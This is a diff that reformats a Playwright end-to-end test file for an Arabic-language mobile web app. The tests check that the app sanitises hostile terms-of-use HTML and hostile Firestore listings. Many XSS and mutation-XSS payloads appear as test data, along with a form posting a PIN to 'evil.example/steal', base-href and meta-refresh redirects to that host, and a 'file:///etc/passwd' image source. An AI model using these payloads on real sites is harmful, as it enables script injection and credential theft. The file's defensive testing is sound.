@@ -5,7 +5,17 @@ import { mkdirSync } from 'node:fs';
 import type { Page } from 'playwright-core';
 import { beforeEach, describe, expect, it } from 'vitest';
 import { testBuildEnv } from './config';
-import { browserForFile, consoleLines, control, env, openApp, phonePage, pushRoute, stack, waitForRoute } from './support';
+import {
+  browserForFile,
+  consoleLines,
+  control,
+  env,
+  openApp,
+  phonePage,
+  pushRoute,
+  stack,
+  waitForRoute,
+} from './support';
 
 const shots = '/tmp/sorvi-hostile-shots';
 mkdirSync(shots, { recursive: true });
@@ -84,13 +94,28 @@ const kPayloads: [string, string][] = [
   ['embed', '<embed src="data:image/svg+xml,&lt;svg onload=&quot;parent.__pwned_embed=1&quot;/&gt;">'],
   ['svg script', '<svg><script>window.__pwned_svg_script=1</script></svg>'],
   ['svg onload', '<svg onload="window.__pwned_svg_onload=1"></svg>'],
-  ['svg xlink:href', '<svg><a xlink:href="javascript:window.__pwned_xlink=1"><text x="10" y="20">رابط رسم</text></a></svg>'],
+  [
+    'svg xlink:href',
+    '<svg><a xlink:href="javascript:window.__pwned_xlink=1"><text x="10" y="20">رابط رسم</text></a></svg>',
+  ],
   ['svg animate', '<svg><animate onbegin="window.__pwned_animate=1" attributeName="x" dur="1s"/></svg>'],
-  ['svg set', '<svg><a><set attributeName="href" to="javascript:window.__pwned_set=1"/><text y="20">رسم</text></a></svg>'],
+  [
+    'svg set',
+    '<svg><a><set attributeName="href" to="javascript:window.__pwned_set=1"/><text y="20">رسم</text></a></svg>',
+  ],
   ['math href', '<math href="javascript:window.__pwned_math_href=1">رياضيات</math>'],
-  ['math mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned_math=1"></style></mglyph></table></mtext></math>'],
-  ['math maction', '<math><maction actiontype="statusline#" xlink:href="javascript:window.__pwned_maction=1">x</maction></math>'],
-  ['style element', '<style>@import url("http://evil.example/x.css"); .sorvi-page{display:none!important} body{background:url("javascript:window.__pwned_css=1")}</style>'],
+  [
+    'math mglyph style',
+    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned_math=1"></style></mglyph></table></mtext></math>',
+  ],
+  [
+    'math maction',
+    '<math><maction actiontype="statusline#" xlink:href="javascript:window.__pwned_maction=1">x</maction></math>',
+  ],
+  [
+    'style element',
+    '<style>@import url("http://evil.example/x.css"); .sorvi-page{display:none!important} body{background:url("javascript:window.__pwned_css=1")}</style>',
+  ],
   ['style url(javascript:)', '<p style="background:url(javascript:window.__pwned_style_url=1)">خلفية</p>'],
   ['style expression', '<div style="width:expression(window.__pwned_expression=1)">تعبير</div>'],
   ['fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:red;color:white">غطاء كامل</div>'],
@@ -99,14 +124,20 @@ const kPayloads: [string, string][] = [
   ['meta refresh away', '<meta http-equiv="refresh" content="0;url=http://evil.example/">'],
   ['base href', '<base href="http://evil.example/">'],
   ['link stylesheet', '<link rel="stylesheet" href="http://evil.example/x.css">'],
-  ['form post', '<form action="http://evil.example/steal" method="post"><input name="pin" value="1234"><button>ارسال النموذج</button></form>'],
+  [
+    'form post',
+    '<form action="http://evil.example/steal" method="post"><input name="pin" value="1234"><button>ارسال النموذج</button></form>',
+  ],
   ['formaction', '<form><button formaction="javascript:window.__pwned_formaction=1">زر النموذج</button></form>'],
   ['input image', '<input type="image" src="x" onerror="window.__pwned_input_image=1">'],
   ['video source', '<video><source onerror="window.__pwned_video=1"></video>'],
   ['marquee', '<marquee onstart="window.__pwned_marquee=1">شريط</marquee>'],
   ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=window.__pwned_noscript=1>"></noscript>'],
   ['svg style mXSS', '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned_mxss_svg=1>"></svg>'],
-  ['form math mXSS', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned_mxss_form=1>'],
+  [
+    'form math mXSS',
+    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned_mxss_form=1>',
+  ],
   ['template', '<template><img src=x onerror="window.__pwned_template=1"></template>'],
   ['nested comment', '<!--<img src="--><img src=x onerror=window.__pwned_comment=1//">'],
   ['clobbering', '<a id="__sorvi" name="__sorvi">ربط</a><form name="__sorvi"></form><img name="__sorvi">'],
@@ -115,12 +146,43 @@ const kPayloads: [string, string][] = [
 const kHostileTerms = `${kAllowed}\n${kPayloads.map(([, html]) => html).join('\n')}`;
 
 /** Tag names and attributes that may appear in the shown terms. */
-const kShownTags = new Set(['H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'P', 'BR', 'HR', 'DIV', 'SPAN', 'BLOCKQUOTE', 'UL', 'OL', 'LI', 'A', 'STRONG', 'B', 'EM', 'I', 'U', 'SMALL', 'MARK', 'SUB', 'SUP']);
+const kShownTags = new Set([
+  'H1',
+  'H2',
+  'H3',
+  'H4',
+  'H5',
+  'H6',
+  'P',
+  'BR',
+  'HR',
+  'DIV',
+  'SPAN',
+  'BLOCKQUOTE',
+  'UL',
+  'OL',
+  'LI',
+  'A',
+  'STRONG',
+  'B',
+  'EM',
+  'I',
+  'U',
+  'SMALL',
+  'MARK',
+  'SUB',
+  'SUP',
+]);
 const kShownAttributes = new Set(['href', 'title', 'dir', 'target', 'rel']);
 
 async function openPolicy(bypassCSP: boolean): Promise<{ page: Page; w: Watch }> {
   await control(env.backendUrl, '/__control/data', {
-    '/company_data': { code: 200, success: true, message: '', data: { terms: { id: 2, title: 'الشروط', text: kHostileTerms, image: '' } } },
+    '/company_data': {
+      code: 200,
+      success: true,
+      message: '',
+      data: { terms: { id: 2, title: 'الشروط', text: kHostileTerms, image: '' } },
+    },
   });
   const page = await phonePage(browser(), { prefs: { firstTimeVisit: false }, bypassCSP });
   const w = watch(page);
@@ -149,7 +211,19 @@ describe('policy page with hostile terms', () => {
     const box = page.locator('.sorvi-html');
 
     // What a user would do with the page: tap, hover, tab through it.
-    for (const text of ['اضغط هنا', 'رابط جافاسكربت', 'رابط مموه', 'رابط بمسافة', 'رابط مرمز', 'رابط بيانات', 'رابط قديم', 'ارسال النموذج', 'زر النموذج', 'رياضيات', 'ربط']) {
+    for (const text of [
+      'اضغط هنا',
+      'رابط جافاسكربت',
+      'رابط مموه',
+      'رابط بمسافة',
+      'رابط مرمز',
+      'رابط بيانات',
+      'رابط قديم',
+      'ارسال النموذج',
+      'زر النموذج',
+      'رياضيات',
+      'ربط',
+    ]) {
       const hit = box.getByText(text, { exact: true });
       if ((await hit.count()) > 0) await hit.first().click();
     }
@@ -170,10 +244,19 @@ describe('policy page with hostile terms', () => {
       return {
         tags: [...new Set(all.map((e) => e.tagName))],
         attributes: [...new Set(all.flatMap((e) => [...e.attributes].map((a) => a.name)))],
-        positioned: all.filter((e) => !['static', 'relative'].includes(getComputedStyle(e).position)).map((e) => e.outerHTML.slice(0, 80)),
-        links: [...html.querySelectorAll('a')].map((a) => ({ href: a.getAttribute('href'), target: a.target, rel: a.rel, text: a.textContent })),
+        positioned: all
+          .filter((e) => !['static', 'relative'].includes(getComputedStyle(e).position))
+          .map((e) => e.outerHTML.slice(0, 80)),
+        links: [...html.querySelectorAll('a')].map((a) => ({
+          href: a.getAttribute('href'),
+          target: a.target,
+          rel: a.rel,
+          text: a.textContent,
+        })),
         // Nothing outside the terms box was added or changed.
-        foreign: document.querySelectorAll('base, meta[http-equiv="refresh"], iframe, object, embed, frame, link[href*="evil"], #root style').length,
+        foreign: document.querySelectorAll(
+          'base, meta[http-equiv="refresh"], iframe, object, embed, frame, link[href*="evil"], #root style',
+        ).length,
         baseURI: document.baseURI,
         pageShown: getComputedStyle(document.querySelector('[data-route="/policy"]') ?? html).display !== 'none',
         bodyBackground: getComputedStyle(document.body).backgroundImage,
@@ -195,7 +278,15 @@ describe('policy page with hostile terms', () => {
     expect(withHref).toEqual([{ href: safeLink, target: '_blank', rel: 'noopener noreferrer', text: 'رابط آمن' }]);
 
     // The allowed content is all there.
-    for (const text of ['شروط الاستخدام', 'كلمة مهمة', 'كلمة مائلة', 'البند الأول', 'البند الثاني', 'الخطوة الأولى', 'رابط آمن']) {
+    for (const text of [
+      'شروط الاستخدام',
+      'كلمة مهمة',
+      'كلمة مائلة',
+      'البند الأول',
+      'البند الثاني',
+      'الخطوة الأولى',
+      'رابط آمن',
+    ]) {
       expect(await box.getByText(text, { exact: true }).isVisible(), text).toBe(true);
     }
     expect(await box.locator('h2').textContent()).toBe('شروط الاستخدام');
@@ -205,7 +296,10 @@ describe('policy page with hostile terms', () => {
     // The app bar is still on top, not hidden under an overlay.
     const bar = page.locator('[data-route="/policy"] header');
     const barBox = (await bar.boundingBox())!;
-    const onTop = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('header') !== null, { x: barBox.x + barBox.width / 2, y: barBox.y + barBox.height / 2 });
+    const onTop = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('header') !== null, {
+      x: barBox.x + barBox.width / 2,
+      y: barBox.y + barBox.height / 2,
+    });
     expect(onTop).toBe(true);
 
     expect(consoleLines(page).filter((l) => l.startsWith('pageerror'))).toEqual([]);
@@ -222,7 +316,10 @@ describe('policy page with hostile terms', () => {
 
   it('opens the safe link in a new browsing context that has no handle on the app', async () => {
     const { page } = await openPolicy(false);
-    const [popup] = await Promise.all([page.waitForEvent('popup'), page.locator('.sorvi-html').getByText('رابط آمن').click()]);
+    const [popup] = await Promise.all([
+      page.waitForEvent('popup'),
+      page.locator('.sorvi-html').getByText('رابط آمن').click(),
+    ]);
     await popup.waitForLoadState();
     expect(popup.url()).toBe(safeLink);
     expect(await popup.evaluate(() => window.opener)).toBeNull();
@@ -268,40 +365,103 @@ async function writeDocs(docs: Record<string, Field | undefined>[]): Promise<voi
 }
 
 async function clearDocs(): Promise<void> {
-  await fetch(`http://${hostPort}/emulator/v1/projects/${projectId}/databases/(default)/documents`, { method: 'DELETE' });
+  await fetch(`http://${hostPort}/emulator/v1/projects/${projectId}/databases/(default)/documents`, {
+    method: 'DELETE',
+  });
 }
 
 const longName = 'ق'.repeat(5000) + 'W'.repeat(5000);
-const htmlText = (n: number) => `<img src=x onerror="window.__pwned_card${n}=1"><script>window.__pwned_card_script${n}=1</script><b>غامق</b>`;
+const htmlText = (n: number) =>
+  `<img src=x onerror="window.__pwned_card${n}=1"><script>window.__pwned_card_script${n}=1</script><b>غامق</b>`;
 const logo = `${env.backendUrl}/img/ic_logo.png`;
-const pngData = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';
+const pngData =
+  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';
 
 // One document per case, in this order; what its card must show.
 type Expect = { title: string } | { placeholder: true };
 const kCases: [string, Record<string, Field | undefined>, Expect][] = [
   ['a plain listing first', good('قمح', { image: str(logo) }), { title: 'النوع: قمح' }],
-  ['a 10,000-character name', good(longName, { address: str('ع'.repeat(10_000)), type: str('ن'.repeat(10_000)), details: str('ت'.repeat(10_000)) }), { title: `النوع: ${longName}` }],
+  [
+    'a 10,000-character name',
+    good(longName, {
+      address: str('ع'.repeat(10_000)),
+      type: str('ن'.repeat(10_000)),
+      details: str('ت'.repeat(10_000)),
+    }),
+    { title: `النوع: ${longName}` },
+  ],
   [
     'HTML in every text field',
-    good(htmlText(1), { quantity: str(htmlText(2)), address: str(htmlText(3)), type: str(htmlText(4)), details: str(htmlText(5)) }),
+    good(htmlText(1), {
+      quantity: str(htmlText(2)),
+      address: str(htmlText(3)),
+      type: str(htmlText(4)),
+      details: str(htmlText(5)),
+    }),
     { title: `النوع: ${htmlText(1)}` },
   ],
-  ['a javascript: picture', good('صورة جافاسكربت', { image: str('javascript:window.__pwned_image_js=1') }), { title: 'النوع: صورة جافاسكربت' }],
-  ['a javascript: picture with a blank before it', good('صورة مموهة', { image: str(' javascript:window.__pwned_image_js2=1') }), { title: 'النوع: صورة مموهة' }],
+  [
+    'a javascript: picture',
+    good('صورة جافاسكربت', { image: str('javascript:window.__pwned_image_js=1') }),
+    { title: 'النوع: صورة جافاسكربت' },
+  ],
+  [
+    'a javascript: picture with a blank before it',
+    good('صورة مموهة', { image: str(' javascript:window.__pwned_image_js2=1') }),
+    { title: 'النوع: صورة مموهة' },
+  ],
   ['a data: picture', good('صورة بيانات', { image: str(pngData) }), { title: 'النوع: صورة بيانات' }],
-  ['a data: SVG picture', good('صورة رسم', { image: str('data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="window.__pwned_svg_img=1"/>') }), { title: 'النوع: صورة رسم' }],
+  [
+    'a data: SVG picture',
+    good('صورة رسم', {
+      image: str('data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="window.__pwned_svg_img=1"/>'),
+    }),
+    { title: 'النوع: صورة رسم' },
+  ],
   ['a file: picture', good('صورة ملف', { image: str('file:///etc/passwd') }), { title: 'النوع: صورة ملف' }],
   ['a blob: picture', good('صورة كتلة', { image: str('blob:http://127.0.0.1/x') }), { title: 'النوع: صورة كتلة' }],
-  ['a javascript: picture with a tab inside', good('صورة بمسافة', { image: str('java\tscript:window.__pwned_image_js3=1') }), { title: 'النوع: صورة بمسافة' }],
-  ['a protocol-relative picture', good('صورة بلا بروتوكول', { image: str('//evil.example/x.png') }), { title: 'النوع: صورة بلا بروتوكول' }],
-  ['a protocol-relative picture with backslashes', good('صورة بشرطات', { image: str('\\\\evil.example\\x.png') }), { title: 'النوع: صورة بشرطات' }],
-  ['a picture address that breaks out of its attribute', good('صورة مكسورة', { image: str(`${logo}" onerror="window.__pwned_attr=1`) }), { title: 'النوع: صورة مكسورة' }],
+  [
+    'a javascript: picture with a tab inside',
+    good('صورة بمسافة', { image: str('java\tscript:window.__pwned_image_js3=1') }),
+    { title: 'النوع: صورة بمسافة' },
+  ],
+  [
+    'a protocol-relative picture',
+    good('صورة بلا بروتوكول', { image: str('//evil.example/x.png') }),
+    { title: 'النوع: صورة بلا بروتوكول' },
+  ],
+  [
+    'a protocol-relative picture with backslashes',
+    good('صورة بشرطات', { image: str('\\\\evil.example\\x.png') }),
+    { title: 'النوع: صورة بشرطات' },
+  ],
+  [
+    'a picture address that breaks out of its attribute',
+    good('صورة مكسورة', { image: str(`${logo}" onerror="window.__pwned_attr=1`) }),
+    { title: 'النوع: صورة مكسورة' },
+  ],
   ['a number as name', good('', { name: { integerValue: '42' } }), { title: 'النوع: 42' }],
   ['a boolean as name', good('', { name: { booleanValue: true } }), { title: 'النوع: true' }],
-  ['a map as name', good('', { name: { mapValue: { fields: { a: { integerValue: '1' }, b: str('<i>x</i>') } } } }), { title: 'النوع: {a: 1, b: <i>x</i>}' }],
-  ['an array as name', good('', { name: { arrayValue: { values: [{ integerValue: '1' }, str('x')] } } }), { title: 'النوع: [1, x]' }],
-  ['a map that looks like a reference', good('', { name: { mapValue: { fields: { path: str('<b>p</b>'), firestore: { mapValue: { fields: {} } } } } } }), { title: 'النوع: {path: <b>p</b>, firestore: {}}' }],
-  ['a map as quantity', good('كمية خريطة', { quantity: { mapValue: { fields: { n: { doubleValue: 2.5 } } } } }), { title: 'النوع: كمية خريطة' }],
+  [
+    'a map as name',
+    good('', { name: { mapValue: { fields: { a: { integerValue: '1' }, b: str('<i>x</i>') } } } }),
+    { title: 'النوع: {a: 1, b: <i>x</i>}' },
+  ],
+  [
+    'an array as name',
+    good('', { name: { arrayValue: { values: [{ integerValue: '1' }, str('x')] } } }),
+    { title: 'النوع: [1, x]' },
+  ],
+  [
+    'a map that looks like a reference',
+    good('', { name: { mapValue: { fields: { path: str('<b>p</b>'), firestore: { mapValue: { fields: {} } } } } } }),
+    { title: 'النوع: {path: <b>p</b>, firestore: {}}' },
+  ],
+  [
+    'a map as quantity',
+    good('كمية خريطة', { quantity: { mapValue: { fields: { n: { doubleValue: 2.5 } } } } }),
+    { title: 'النوع: كمية خريطة' },
+  ],
   ['a number as address', good('عنوان رقم', { address: { integerValue: '7' } }), { placeholder: true }],
   ['a boolean as picture', good('صورة منطقية', { image: { booleanValue: false } }), { placeholder: true }],
   ['an array as type', good('نوع قائمة', { type: { arrayValue: { values: [str('a')] } } }), { placeholder: true }],
@@ -340,7 +500,11 @@ async function readAllCards(page: Page, count: number): Promise<Map<number, Card
           placeholder: item.querySelector('[data-listing-error]') !== null,
           title: title?.textContent ?? null,
           texts: [...item.querySelectorAll('p')].map((p) => p.textContent ?? ''),
-          markup: [...item.querySelectorAll('b, i, script, iframe, a, object, embed, svg:not(.MuiSvgIcon-root):not(.MuiCircularProgress-svg)')].map((e) => e.tagName),
+          markup: [
+            ...item.querySelectorAll(
+              'b, i, script, iframe, a, object, embed, svg:not(.MuiSvgIcon-root):not(.MuiCircularProgress-svg)',
+            ),
+          ].map((e) => e.tagName),
           images: [...item.querySelectorAll('img')].map((i) => i.src),
           fallback: [...item.querySelectorAll('img')].some((i) => i.src.endsWith('/assets/img/ic_logo.png')),
           width: item.getBoundingClientRect().width,
@@ -460,7 +624,12 @@ describe.skipIf(!hostPort)('market with hostile listings', () => {
     await waitForRoute(page, '/home');
     await pushRoute(page, '/menu');
     await page.getByText('النوع: قمح').waitFor({ timeout: 60_000 });
-    await writeDocs([good('قمح'), {}, good('', { name: { mapValue: { fields: { x: { arrayValue: { values: [{ nullValue: null }] } } } } } }), good('شعير', { image: str('javascript:alert(1)') })]);
+    await writeDocs([
+      good('قمح'),
+      {},
+      good('', { name: { mapValue: { fields: { x: { arrayValue: { values: [{ nullValue: null }] } } } } } }),
+      good('شعير', { image: str('javascript:alert(1)') }),
+    ]);
     await page.getByText('النوع: شعير').waitFor({ timeout: 30_000 });
     expect(await page.getByText('تعذر عرض هذا المنتج').count()).toBe(1);
     expect(await page.getByText('النوع: {x: [null]}', { exact: true }).count()).toBe(1);
